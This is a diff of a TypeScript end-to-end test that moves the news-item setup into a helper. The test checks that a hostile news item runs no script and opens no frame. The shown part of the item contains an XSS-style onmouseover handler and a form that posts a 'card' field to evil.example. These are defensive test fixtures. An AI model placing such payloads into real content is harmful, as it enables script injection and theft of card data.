@@ -1,8 +1,7 @@
 import { expectTrue, test, type E2eContext } from './harness';
+import { addNewsItem, newsService } from './news_items';
 import { openInApp, signIn } from './sign_in';
 import { tapOn } from './tap';
-
-const newsService = 'http://127.0.0.1:8085';
 
 interface Recorded {
   readonly path: string;
@@ -118,12 +117,7 @@ test('a hostile news item runs no script, opens no frame and leaves the app by n
       '<div onmouseover="window.__pwned = 5">Наведите</div>' +
       '<form action="https://evil.example"><input name="card"></form>',
   };
-  const added = await fetch(`${newsService}/__control/news`, {
-    method: 'POST',
-    headers: { 'content-type': 'application/json' },
-    body: JSON.stringify(hostile),
-  });
-  expectTrue(added.ok, `the stand-in refused the item: ${added.status}`);
+  await addNewsItem(hostile);
 
   await signIn(t);
   await openInApp(t, '/newsListPage/newsDetailPage?newsId=666');
